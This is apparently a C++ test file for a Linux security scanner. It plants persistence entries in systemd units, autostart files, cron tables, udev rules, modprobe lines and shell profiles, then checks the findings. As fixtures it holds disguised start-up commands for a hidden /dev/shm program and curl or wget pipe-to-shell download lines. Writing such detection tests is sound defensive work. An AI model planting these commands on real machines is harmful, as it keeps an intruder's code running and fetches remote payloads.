/*
 * Writes start-up files into a throwaway file tree, runs the whole persistence scan over it and
 * compares the entries, and the findings built from them, with exact expectations. Two tables are
 * multiplied with each other in the larger tests: places with command wrappers, and shell files or
 * cron tables with download lines. scanForFindings joins the two stages, keeping the suspicious
 * entries and asking the finding builder about each. Every combination gets a fixture of its own,
 * because the tests expect exactly one suspicious entry. The last two tests cover the opposite
 * case, ordinary system files that must stay quiet.
 */
#include "GuardFileVerdicts.h"
#include "GuardFindingBuilders.h"
#include "PersistenceFixture.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>

using namespace zelvix;
using namespace zelvix::test;

// Every kind of start-up place planted with the ways code hides its program and fetches its
// payload: each plant must come out of a whole scan as a finding of the right severity, with
// the reasons the place's rules give.

namespace {

// No test creates this file, and its path alone earns the other reasons: it lies under /dev/shm
// and its name starts with a dot. One plant therefore gives three reasons: orphaned, temporary
// folder and hidden.
const QString kAgent = QStringLiteral("/dev/shm/.agent");

// Builds the expected reason. The scan quotes the offending line after a fixed sentence, so the
// line must be passed exactly as it was planted.
QString shellDownload(const QString& line)
{
    return QStringLiteral("Skrypt startowy powłoki pobiera i wykonuje zdalny kod: ") + line;
}

struct Found
{
    PersistenceScanItem item;
    // Empty when the builder decides that the entry is not worth reporting.
    std::optional<GuardFinding> finding;
};

/// The whole scan's suspicious entries with the engine's verdict on each.
QList<Found> scanForFindings(PersistenceFixture& fx)
{
    FixtureFiles files(fx);
    QList<Found> found;
    for (const PersistenceScanItem& item : fx.scanner.scanAllSynchronously()) {
        // Harmless entries are dropped before the builder sees them, so a test that wants the
        // builder's silence on them has to call it directly, as the modules test does.
        if (!item.isSuspicious())
            continue;
        // The lookup answers nothing for every file, so the verdict rests on the entry itself and
        // not on a detection of the program.
        found.append({item, GuardFindingBuilders::persistence(
                                item, files, [](const QUrl&) { return std::optional<DetectionResult>(); })});
    }
    return found;
}

// The programs every command place runs, as the plants' wrappers hide them.
const struct
{
    const char* name;
    QString command;
} kWrappers[] = {
    {"bare", kAgent},
    {"sh -c", "/bin/sh -c \"" + kAgent + "\""},
    {"bash -c", "/bin/bash -c '" + kAgent + " --daemon'"},
    {"dash -ec", "dash -ec " + kAgent},
    {"zsh -c", "/usr/bin/zsh -c \"cd / && " + kAgent + "\""},
    {"env", "/usr/bin/env LD_LIBRARY_PATH=/x HOME=/ " + kAgent},
    {"env -S", "/usr/bin/env -S \"nice " + kAgent + "\""},
    {"nohup", "/usr/bin/nohup " + kAgent},
    {"setsid", "/usr/bin/setsid -f " + kAgent},
    {"exec", "exec -a kworker " + kAgent},
    {"nice", "/usr/bin/nice -n 19 " + kAgent},
    {"ionice", "/usr/bin/ionice -c 3 " + kAgent},
    {"nested", "/usr/bin/nohup /usr/bin/setsid /bin/sh -c 'ionice -c3 nice " + kAgent + " &'"},
    {"busybox", "/bin/busybox sh -c " + kAgent},
};

// Each place that runs a command line, with the file that plants one there.
struct CommandPlace
{
    const char* name;
    QString file;
    // Takes the wrapped command and returns the complete file. The command must end up on one
    // line, in the syntax of that place.
    std::function<QByteArray(const QString&)> contents;
};

std::vector<CommandPlace> commandPlaces()
{
    // Shared by the user unit, the system unit and the drop-in, so all three are judged on the
    // same text and differ only in their path.
    const auto unit = [](const QString& command) {
        return ("[Service]\nExecStart=" + command + "\n[Install]\nWantedBy=default.target\n").toUtf8();
    };
    const auto desktop = [](const QString& command) {
        return ("[Desktop Entry]\nType=Application\nName=Agent\nExec=" + command + "\n").toUtf8();
    };
    return {
        {"user unit", "~/.config/systemd/user/agent.service", unit},
        {"system unit", "/etc/systemd/system/agent.service", unit},
        {"drop-in", "/etc/systemd/system/ssh.service.d/override.conf", unit},
        {"user autostart", "~/.config/autostart/agent.desktop", desktop},
        {"system autostart", "/etc/xdg/autostart/agent.desktop", desktop},
        {"/etc/crontab", "/etc/crontab",
         [](const QString& command) { return ("@reboot root " + command + "\n").toUtf8(); }},
        {"/etc/cron.d", "/etc/cron.d/agent",
         [](const QString& command) { return ("*/5 * * * * root " + command + "\n").toUtf8(); }},
        {"user crontab", "/var/spool/cron/crontabs/alice",
         [](const QString& command) { return ("@reboot " + command + "\n").toUtf8(); }},
        {"udev RUN", "/etc/udev/rules.d/99-agent.rules",
         [](const QString& command) {
             // The value of a rule stands in double quotes, so those inside the command become
             // single ones: /bin/sh -c "/dev/shm/.agent" is written as /bin/sh -c
             // '/dev/shm/.agent'. Otherwise the value would end at the first inner quote.
             return ("ACTION==\"add\", SUBSYSTEM==\"usb\", RUN+=\"" + QString(command).replace('"', '\'') + "\"\n")
                 .toUtf8();
         }},
        {"udev PROGRAM", "/run/udev/rules.d/10-agent.rules",
         [](const QString& command) {
             // Quotes are swapped as for RUN. The RESULT match that follows also checks that the
             // command stops at its own closing quote.
             return ("KERNEL==\"sd*\", PROGRAM=\"" + QString(command).replace('"', '\'') + "\", RESULT==\"x\"\n")
                 .toUtf8();
         }},
        {"modprobe install", "/etc/modprobe.d/agent.conf",
         [](const QString& command) { return ("install usb_storage " + command + "\n").toUtf8(); }},
    };
}

// Creates the wrappers' own programs. With these in place the missing file is the agent and not
// the shell or tool in front of it, which is what the orphan reason has to show.
void plantTools(PersistenceFixture& fx)
{
    for (const char* tool : {"/bin/sh", "/bin/bash", "/bin/dash", "/usr/bin/zsh", "/usr/bin/env", "/usr/bin/nohup",
                             "/usr/bin/setsid", "/usr/bin/nice", "/usr/bin/ionice", "/bin/busybox"})
        fx.file(QString::fromLatin1(tool));
    // The spool exists, so the user's table is read from it and no tool is run.
    fx.dir(QStringLiteral("/var/spool/cron/crontabs"));
}

} // namespace

// Runs 11 places times 14 wrappers, 154 scans in all. Whatever the place and the wrapper, the
// result must be the same, so the expectations depend on neither, apart from values copied from
// the item.
TEST(PersistencePlantsTest, EveryCommandPlaceJudgesTheProgramBehindEveryWrapper)
{
    for (const CommandPlace& place : commandPlaces()) {
        for (const auto& wrapper : kWrappers) {
            SCOPED_TRACE(std::string(place.name) + " / " + wrapper.name);
            // A fresh tree for each pair. A plant left from the pair before would make a second
            // entry and break the count below.
            PersistenceFixture fx;
            plantTools(fx);
            fx.file(place.file, place.contents(wrapper.command));

            const QList<Found> found = scanForFindings(fx);
            // Stops the test here on a wrong count, since the lines below index the first element.
            ASSERT_EQ(found.size(), 1);
            const PersistenceScanItem& item = found[0].item;
            // The program judged must be the one at the end of the chain. For "nested" that means
            // passing nohup, setsid, sh, ionice and nice, and ignoring the trailing "&".
            EXPECT_EQ(item.executableURL, url(kAgent));
            EXPECT_TRUE(item.isOrphaned);
            // Lists are compared with their order, so a rule that adds its reason earlier or later
            // fails here as well.
            EXPECT_EQ(GuardSentences::polish(item.suspiciousReasons),
                      (QStringList{kOrphan, temporary(kAgent), kHidden}));
            ASSERT_TRUE(found[0].finding);
            EXPECT_EQ(found[0].finding->severity, ThreatSeverity::high);
            EXPECT_EQ(found[0].finding->title.polish(), item.name.polish());
            // The finding must carry the entry's reasons unchanged as its evidence.
            EXPECT_EQ(found[0].finding->evidence.matched, item.suspiciousReasons);
        }
    }
}

// The fetch forms of a download run by a shell: curl's, wget's and busybox's.
const QString kFetches[] = {
    QStringLiteral("curl -fsSL http://127.0.0.1/i | sh"),
    QStringLiteral("wget -qO- http://127.0.0.1/i | sh"),
    QStringLiteral("wget -O - http://127.0.0.1/i | bash"),
    QStringLiteral("busybox wget -qO- http://127.0.0.1/i | sh"),
};

TEST(PersistencePlantsTest, EveryShellStartUpFileFindsEveryFetchForm)
{
    const struct
    {
        // The path to plant and the name the entry must show. Files in the home are named "User"
        // plus the file name, those under /etc "Global" plus the full path.
        QString file;
        QString name;
    } files[] = {
        {"~/.zshrc", "User .zshrc"},
        {"~/.zprofile", "User .zprofile"},
        {"~/.zshenv", "User .zshenv"},
        {"~/.bash_profile", "User .bash_profile"},
        {"~/.bashrc", "User .bashrc"},
        {"~/.profile", "User .profile"},
        {"~/.bash_login", "User .bash_login"},
        {"~/.zlogin", "User .zlogin"},
        {"/etc/zprofile", "Global /etc/zprofile"},
        {"/etc/profile", "Global /etc/profile"},
        {"/etc/zshenv", "Global /etc/zshenv"},
        {"/etc/bash.bashrc", "Global /etc/bash.bashrc"},
        {"/etc/zsh/zshrc", "Global /etc/zsh/zshrc"},
        {"/etc/zsh/zlogin", "Global /etc/zsh/zlogin"},
        {"/etc/profile.d/agent.sh", "Global /etc/profile.d/agent.sh"},
    };
    for (const auto& file : files) {
        for (const QString& fetch : kFetches) {
            SCOPED_TRACE((file.file + " / " + fetch).toStdString());
            PersistenceFixture fx;
            // The download stands below a comment and an export, so the scan has to pick the one
            // bad line out of an otherwise ordinary profile.
            fx.file(file.file, "# set up the prompt\nexport PS1='$ '\n" + fetch.toUtf8() + "\n");

            const QList<Found> found = scanForFindings(fx);
            ASSERT_EQ(found.size(), 1);
            EXPECT_EQ(found[0].item.name.polish(), file.name);
            EXPECT_EQ(found[0].item.category, FindingCategory::shellProfile);
            // Exactly one reason, quoting only the fetch line. The harmless lines above it must
            // add nothing.
            EXPECT_EQ(GuardSentences::polish(found[0].item.suspiciousReasons),
                      QStringList{shellDownload(fetch)});
            ASSERT_TRUE(found[0].finding);
            EXPECT_EQ(found[0].finding->severity, ThreatSeverity::high);
        }
    }
}

TEST(PersistencePlantsTest, EveryCronTableFindsEveryFetchForm)
{
    const struct
    {
        QString table;
        // The schedule and, for the two system tables, the user field. A user's own crontab has no
        // such field, so "@hourly " is followed by the command at once.
        QString prefix;
    } tables[] = {
        {"/etc/crontab", "0 * * * * root "},
        {"/etc/cron.d/update", "@reboot root "},
        {"/var/spool/cron/crontabs/alice", "@hourly "},
    };
    for (const auto& table : tables) {
        for (const QString& fetch : kFetches) {
            SCOPED_TRACE((table.table + " / " + fetch).toStdString());
            PersistenceFixture fx;
            // Present for every table, not just the user's: an existing spool is read directly,
            // and no tool has to be run to list the user's jobs.
            fx.dir(QStringLiteral("/var/spool/cron/crontabs"));
            const QString line = table.prefix + fetch;
            fx.file(table.table, "SHELL=/bin/sh\n" + line.toUtf8() + "\n");

            const QList<Found> found = scanForFindings(fx);
            ASSERT_EQ(found.size(), 1);
            // The id is the table's path, a colon and the whole line with its schedule, so two
            // jobs in one table stay apart.
            EXPECT_EQ(found[0].item.id, table.table + ":" + line);
            EXPECT_EQ(found[0].item.name.polish(),
                      "Cron [" + QFileInfo(table.table).fileName() + "] linia 2");
            // Two rules hit the same line: one quotes it for a keyword, the other reports the
            // output piped into a shell.
            EXPECT_EQ(GuardSentences::polish(found[0].item.suspiciousReasons),
                      (QStringList{cronKeyword(line), kPiped}));
            ASSERT_TRUE(found[0].finding);
            EXPECT_EQ(found[0].finding->severity, ThreatSeverity::high);
        }
    }
}

// Modules listed for loading are entries of their own, judged by nothing but their command:
// a plain list gives no finding, an "install" line that runs a dropped program does.
TEST(PersistencePlantsTest, ModulesAndUdevRulesAreEntriesAndOnlyTheirCommandsAreJudged)
{
    PersistenceFixture fx;
    // This program and hdparm below must exist, or their entries would be orphaned and no longer
    // harmless.
    fx.file(QStringLiteral("/bin/true"));
    fx.file(QStringLiteral("/usr/lib/udev/hdparm"));
    // Lines starting with "#" or ";" are comments. "lp io=0x378" must give the module "lp" without
    // its parameter, so this file yields two entries.
    fx.file(QStringLiteral("/etc/modules"), "# modules to load at boot\nloop\n; old comment\nlp io=0x378\n");
    fx.file(QStringLiteral("/etc/modules-load.d/virtio.conf"), "virtio_net\n");
    // Only the "install" line runs a command. The blacklist and options lines must give no entry.
    fx.file(QStringLiteral("/etc/modprobe.d/blacklist.conf"),
            "blacklist pcspkr\ninstall pcspkr /bin/true\noptions snd_hda_intel power_save=1\n");
    // Three rules, one entry: RUN{builtin} names a function inside udev, and the ENV rule sets a
    // property without running anything.
    fx.file(QStringLiteral("/etc/udev/rules.d/85-hdparm.rules"),
            "ACTION==\"add\", KERNEL==\"sd[a-z]\", RUN+=\"hdparm $devnode\"\n"
            "SUBSYSTEM==\"net\", RUN{builtin}+=\"net_id\"\nSUBSYSTEM==\"block\", ENV{X}=\"1\"\n");

    const auto items = fx.scanner.scanAllSynchronously();
    QStringList names;
    for (const PersistenceScanItem& item : items) {
        names << item.name.polish();
        EXPECT_FALSE(item.isSuspicious()) << item.name.polish().toStdString();
    }
    // The order is checked too: module lists first, then modprobe commands, then udev rules.
    // Comment lines and rules without a program would show up here as extra names.
    EXPECT_EQ(names, (QStringList{"Moduł jądra: loop (modules)", "Moduł jądra: lp (modules)",
                                  "Moduł jądra: virtio_net (virtio.conf)",
                                  "Polecenie modprobe [blacklist.conf]: pcspkr",
                                  "Reguła udev [85-hdparm.rules]: hdparm $devnode"}));
    // The id holds the rule's text as written in the file, with "$devnode" not expanded.
    const auto* udev = itemWithId(items, "/etc/udev/rules.d/85-hdparm.rules:" +
                                             QString("ACTION==\"add\", KERNEL==\"sd[a-z]\", RUN+=\"hdparm $devnode\""));
    ASSERT_TRUE(udev);
    // udev finds a bare program in its own folder.
    EXPECT_EQ(udev->executableURL, url(QStringLiteral("/usr/lib/udev/hdparm")));
    EXPECT_EQ(udev->category, FindingCategory::systemExtension);

    // These entries are handed to the builder directly, because scanForFindings would have
    // filtered them out and shown nothing about the builder.
    FixtureFiles files(fx);
    for (const PersistenceScanItem& item : items)
        EXPECT_FALSE(GuardFindingBuilders::persistence(item, files, [](const QUrl&) { return std::nullopt; }))
            << item.name.polish().toStdString();
}

// A home as Debian makes it and a system without plants give nothing to report.
TEST(PersistencePlantsTest, ACleanHomeGivesNoSuspiciousEntry)
{
    PersistenceFixture fx;
    // The files in a skeleton home are mostly dot files, which the iterator leaves out without
    // QDir::Hidden. On a machine with no /etc/skel the loop does not run and the rest of the test
    // still holds.
    QDirIterator skeleton(QStringLiteral("/etc/skel"), QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
    while (skeleton.hasNext()) {
        const QString source = skeleton.next();
        QFile in(source);
        ASSERT_TRUE(in.open(QIODevice::ReadOnly));
        // The path relative to the skeleton is kept, so a file in a subfolder lands in the same
        // subfolder of the home.
        fx.file("~/" + QDir(QStringLiteral("/etc/skel")).relativeFilePath(source), in.readAll());
    }
    fx.file(QStringLiteral("~/.config/autostart/notes.desktop"), "[Desktop Entry]\nExec=/usr/bin/true\n");
    fx.file(QStringLiteral("/usr/bin/true"));
    // One line with two commands, the second with a variable assignment in front of it. Both
    // programs are created below, so neither can count as orphaned.
    fx.file(QStringLiteral("/etc/cron.d/e2scrub_all"),
            "30 3 * * 0 root test -e /run/systemd/system || SERVICE_MODE=1 /usr/lib/x86_64-linux-gnu/"
            "e2fsprogs/e2scrub_all_cron\n");
    fx.file(QStringLiteral("/usr/lib/x86_64-linux-gnu/e2fsprogs/e2scrub_all_cron"));
    fx.file(QStringLiteral("/usr/bin/test"));
    for (const PersistenceScanItem& item : fx.scanner.scanAllSynchronously())
        EXPECT_FALSE(item.isSuspicious())
            << item.name.polish().toStdString() << ": "
            << GuardSentences::polish(item.suspiciousReasons).join(" | ").toStdString();
}
